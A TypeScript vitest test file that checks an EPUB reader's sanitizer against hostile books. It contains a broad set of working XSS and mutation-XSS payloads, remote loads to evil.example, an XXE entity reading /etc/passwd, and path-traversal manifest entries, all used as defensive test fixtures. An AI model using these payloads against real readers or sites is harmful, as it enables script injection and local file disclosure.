import { afterAll, describe, expect, test } from 'vitest';
import { parseEPUB, type BookModel } from '../../src/book/epub';
import { externalLink } from '../../src/book/sanitizer';
import { PNG, epubArchive, opf, simpleBook, xhtml, CONTAINER } from '../fixtures/book/epub-builder';

declare global {
  interface Window {
    __bookCanary?: unknown;
  }
}

const EVIL = 'http://evil.example';
const RUN = `window.__bookCanary=1;parent.__bookCanary=1`;

// Every trick a hostile chapter might try, as well-formed XHTML.
const HOSTILE_BODY = `
<p onclick="${RUN}" onmouseover="${RUN}" style="background:url(${EVIL}/bg.png)">text one</p>
<script>${RUN}</script><script src="${EVIL}/a.js"/>
<h:script xmlns:h="http://www.w3.org/1999/xhtml">${RUN}</h:script><SCRIPT>${RUN}</SCRIPT>
<x:script xmlns:x="urn:other">${RUN}</x:script>
<a href="javascript:${RUN}">js link</a><a href=" JaVaScRiPt:${RUN}">js link 2</a>
<a href="data:text/html,&lt;script&gt;${RUN}&lt;/script&gt;">data link</a><a href="vbscript:x">vb</a>
<a xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="javascript:${RUN}">xlink</a>
<a href="${EVIL}/page" target="_self" ping="${EVIL}/ping">outside</a>
<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"><script>${RUN}</script>
  <foreignObject><iframe xmlns="http://www.w3.org/1999/xhtml" src="${EVIL}/f.html"/><p>fo text</p></foreignObject>
  <image href="${EVIL}/svg.png"/><a href="javascript:${RUN}"><text>svg link</text></a>
  <animate attributeName="href" to="javascript:${RUN}"/><set attributeName="onload" to="${RUN}"/></svg>
<iframe src="${EVIL}/frame.html" srcdoc="&lt;script&gt;${RUN}&lt;/script&gt;"/>
<object data="${EVIL}/o.swf"><embed src="${EVIL}/e.swf"/></object><embed src="${EVIL}/e2.swf"/>
<meta http-equiv="refresh" content="0;url=${EVIL}/refresh"/><base href="${EVIL}/"/>
<form action="${EVIL}/submit"><input name="q" autofocus="autofocus" onfocus="${RUN}"/><button formaction="${EVIL}/b">go</button></form>
<img src="${EVIL}/remote.png" alt="remote image"/><img src="//evil.example/x.png" srcset="${EVIL}/s.png 2x"/>
<img src="x.png" onerror="${RUN}" alt="broken"/><img src="../../../../etc/passwd" alt="climb"/>
<img src="/etc/passwd" alt="absolute"/><img src="file:///etc/passwd" alt="file"/>
<img src="data:image/svg+xml,&lt;svg onload='${RUN}'/&gt;" alt="data svg"/>
<link rel="stylesheet" href="${EVIL}/s.css"/><link rel="prefetch" href="${EVIL}/p"/>
<style>@import url(${EVIL}/i.css); p { background: url(${EVIL}/b.png) }</style>
<math xmlns="http://www.w3.org/1998/Math/MathML" href="javascript:${RUN}"><mi xlink:href="javascript:${RUN}" xmlns:xlink="http://www.w3.org/1999/xlink">x</mi>
  <annotation-xml encoding="text/html"><script xmlns="http://www.w3.org/1999/xhtml">${RUN}</script></annotation-xml></math>
<details open="open" ontoggle="${RUN}"><summary>sum</summary></details>
<video poster="${EVIL}/poster.png" src="${EVIL}/v.mp4"/><audio src="${EVIL}/a.mp3"/>
<template><img src="${EVIL}/t.png"/></template><noscript><img src="${EVIL}/n.png"/></noscript>
<table background="${EVIL}/t.png"><tr><td background="${EVIL}/td.png">cell</td></tr></table>
<img src="../Images/ok.png" alt="ok" onload="${RUN}"/>
<p>last &#x3C;script&#x3E;${RUN}&#x3C;/script&#x3E;</p>`;

// The same tricks as sloppy HTML, which the XML parser rejects and the HTML parser takes.
const HOSTILE_HTML = `<html><head><meta http-equiv="refresh" content="0;url=${EVIL}/r2"><base href="${EVIL}/">
<script>${RUN}</script><link rel=stylesheet href=${EVIL}/s2.css></head>
<body onload="${RUN}"><p>unclosed <b>bold<img src=${EVIL}/h.png onerror=${RUN}>
<svg><script>${RUN}</script><foreignObject><iframe src=${EVIL}/f2.html></iframe></foreignObject></svg>
<math><mtext><table><mglyph><style><img src=x onerror=${RUN}></style></mglyph></table></mtext></math>
<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>
<a href=javascript:${RUN}>js</a><a href="&#106;avascript:${RUN}">entity js</a>
<xmp><img src=x onerror=${RUN}></xmp><iframe srcdoc="<script>${RUN}</script>"></iframe>
<select><option><img src=x onerror=${RUN}></select><textarea><img src=x onerror=${RUN}></textarea>
<plaintext><img src=x onerror=${RUN}>`;

function hostileBook(): Uint8Array {
  return simpleBook({
    chapters: [
      {
        href: 'Text/evil.xhtml',
        document:
          `<?xml version="1.0"?><!DOCTYPE html [<!ENTITY secret SYSTEM "file:///etc/passwd">]>` +
          xhtml(HOSTILE_BODY + '<p>&secret;</p>', {
            head: `<meta http-equiv="refresh" content="0;url=${EVIL}/head"/><base href="${EVIL}/"/><link rel="stylesheet" href="${EVIL}/h.css"/><script>${RUN}</script>`,
            bodyAttributes: ` onload="${RUN}"`,
          }).replace(/^<\?xml[^>]*\?>/, ''),
      },
      { href: 'Text/sloppy.xhtml', document: HOSTILE_HTML },
      { href: `${EVIL}/remote.xhtml`, id: 'remote' },
      { href: 'file:///etc/passwd', id: 'file' },
    ],
    items:
      '<item id="ok" href="Images/ok.png" media-type="image/png"/>' +
      `<item id="remote-img" href="${EVIL}/cover.png" media-type="image/png" properties="cover-image"/>`,
    files: { 'OEBPS/Images/ok.png': PNG },
    nav: xhtml(
      `<nav epub:type="toc"><ol><li><a href="javascript:${RUN}">js</a></li><li><a href="${EVIL}/x.xhtml">remote</a></li>` +
        `<li><a href="Text/evil.xhtml">Evil</a></li></ol></nav>`,
    ),
  });
}

const SCRIPT_URL = /^\s*(?:javascript|vbscript|data|file|blob|filesystem):/i;
const URL_ATTRIBUTES = [
  'src',
  'href',
  'xlink:href',
  'action',
  'formaction',
  'srcset',
  'poster',
  'data',
  'background',
  'srcdoc',
  'ping',
];

const area = document.createElement('div');
document.body.appendChild(area);
afterAll(() => area.remove());

/** Puts a chapter into the page as the reader does and binds its images. */
async function render(book: BookModel, index: number): Promise<HTMLElement> {
  const section = document.createElement('section');
  section.innerHTML = book.chapters[index].html;
  area.appendChild(section);
  for (const image of Array.from(section.querySelectorAll<HTMLImageElement>('[data-epub-asset]'))) {
    const url = await book.imageURL!(image.dataset.epubAsset!).catch(() => undefined);
    if (url) image.src = url;
  }
  return section;
}

describe('hostile books', () => {
  test('a rendered hostile chapter runs nothing, carries no handlers or script addresses, and loads nothing', async () => {
    const before = performance.getEntriesByType('resource').length;
    const book = await parseEPUB(hostileBook());
    expect(book.chapters.map((chapter) => chapter.path)).toEqual([
      '',
      'OEBPS/Text/evil.xhtml',
      'OEBPS/Text/sloppy.xhtml',
    ]);
    expect(book.toc.map((entry) => entry.title)).toEqual(['Cover', 'Evil']);
    const sections = [await render(book, 1), await render(book, 2)];
    await new Promise((resolve) => setTimeout(resolve, 500));

    expect(window.__bookCanary).toBeUndefined();
    for (const section of sections) {
      for (const element of Array.from(section.querySelectorAll('*'))) {
        for (const attribute of Array.from(element.attributes)) {
          expect(attribute.name, element.outerHTML).not.toMatch(/^on/i);
          if (URL_ATTRIBUTES.includes(attribute.name)) {
            const allowedImage =
              attribute.name === 'src' && element.localName === 'img' && attribute.value.startsWith('blob:');
            if (!allowedImage) expect(attribute.value, element.outerHTML).not.toMatch(SCRIPT_URL);
          }
          expect(`${attribute.name}=${attribute.value}`).not.toMatch(
            /evil\.example.*\.(png|js|css|html|swf|mp[34])|\/\/evil\.example\/?$|url\(/i,
          );
        }
        if (element.hasAttribute('href')) {
          const href = element.getAttribute('href')!;
          expect(element.localName).toBe('a');
          if (href !== '#') {
            expect(externalLink(href)).toBe(href);
            expect([element.getAttribute('target'), element.getAttribute('rel')]).toEqual([
              '_blank',
              'noopener noreferrer',
            ]);
          }
        }
      }
      expect(
        section.querySelectorAll(
          'script, iframe, object, embed, form, input, button, meta, base, link, style, svg, math, video, audio, template, textarea, select, foreignObject',
        ),
      ).toHaveLength(0);
      expect(section.textContent).not.toMatch(/root:/);
    }
    const images = sections[0].querySelectorAll('img');
    expect(images).toHaveLength(1);
    expect(images[0].src).toMatch(/^blob:/);
    const text = book.chapters[1].text;
    for (const shown of ['text one', 'remote image', '[Image unavailable]', 'climb', 'absolute', 'file', 'cell']) {
      expect(text).toContain(shown);
    }
    expect(text).toContain(`last <script>${RUN}</script>`);
    expect(text).not.toContain('fo text');

    const requests = performance
      .getEntriesByType('resource')
      .slice(before)
      .map((entry) => entry.name);
    expect(requests.filter((name) => !name.startsWith(location.origin) && !name.startsWith('blob:'))).toEqual([]);
    expect(requests.filter((name) => name.includes('evil.example') || name.includes('passwd'))).toEqual([]);
    book.dispose!();
  });

  test('package references outside the archive are never read', async () => {
    const climbing = epubArchive(
      {
        'OEBPS/content.opf': opf({
          manifest:
            '<item id="a" href="../../../../a.xhtml" media-type="application/xhtml+xml"/>' +
            '<item id="b" href="file:///etc/passwd" media-type="application/xhtml+xml"/>' +
            `<item id="c" href="${EVIL}/c.xhtml" media-type="application/xhtml+xml"/>` +
            '<item id="i" href="/../../img.png" media-type="image/png" properties="cover-image"/>',
          spine: '<itemref idref="a"/><itemref idref="b"/><itemref idref="c"/>',
        }),
        'a.xhtml': xhtml('<p>root level</p>'),
        'img.png': PNG,
      },
      CONTAINER('OEBPS/content.opf'),
    );
    const book = await parseEPUB(climbing);
    expect(book.chapters.map((chapter) => chapter.path)).toEqual(['', 'a.xhtml']);
    expect(book.chapters[0].html).toBe('<img data-epub-asset="img.png" alt="Test Book">');
    expect(await book.imageURL!('../img.png')).toBeUndefined();
    expect(await book.imageURL!(`${EVIL}/cover.png`)).toBeUndefined();

    await expect(parseEPUB(epubArchive({}, CONTAINER('../../../etc/passwd')))).rejects.toThrow(
      'Missing EPUB resource: etc/passwd',
    );
    await expect(parseEPUB(epubArchive({}, CONTAINER('file:///etc/passwd')))).rejects.toThrow(
      'No package document was found in this EPUB.',
    );
  });
});
